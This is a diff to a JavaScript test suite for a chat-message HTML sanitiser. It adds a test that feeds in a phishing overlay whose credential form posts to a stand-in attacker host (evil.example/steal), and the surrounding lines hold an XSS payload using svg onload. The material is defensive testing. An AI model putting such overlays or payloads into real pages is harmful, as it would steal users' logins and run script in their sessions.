@@ -20,6 +20,26 @@ describe('post messages', () => {
     ['<svg/onload=alert(1)><p title="a" ONCLICK = "x">turn on=off</p>', '<p title="a">turn on=off</p>'],
   ])('sanitises %s', (html, safe) => expect(sanitiseMessage(html)).toBe(safe));
 
+  it('a message cannot lay a fake sign-in page over the app', () => {
+    const fake = `<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="ion-page" id="root">
+      <h2>Your session has expired</h2>
+      <form action="https://evil.example/steal" method="post">
+        <input name="email" placeholder="Email"><input type="password" name="password">
+        <textarea name="note"></textarea><select name="team"><option>Team</option></select>
+        <button type="submit">Sign in</button>
+      </form>
+      <a href="/api/v1/user/logout">Forgot password?</a> <a href="//evil.example/x">help</a>
+      <a href="mailto:a@example.com">mail</a> <a href="https://example.com/ok">ok</a>
+    </div>`;
+    const box = document.createElement('div');
+    box.innerHTML = sanitiseMessage(fake);
+    expect(box.querySelectorAll('[style], [class], [id]')).toHaveLength(0);
+    expect(box.querySelectorAll('form, input, textarea, select, option, button')).toHaveLength(0);
+    expect([...box.querySelectorAll('a[href]')].map((a) => a.getAttribute('href'))).toEqual(['https://example.com/ok']);
+    // The words stay, as plain text.
+    expect(box.textContent).toContain('Forgot password?');
+  });
+
   it('401 characters with only 10 spaces collapse to the whole text and a "..." line', () => {
     const text = `${words(10, 'x'.repeat(10))}${'y'.repeat(401 - 109)}`;
     expect(text).toHaveLength(401);
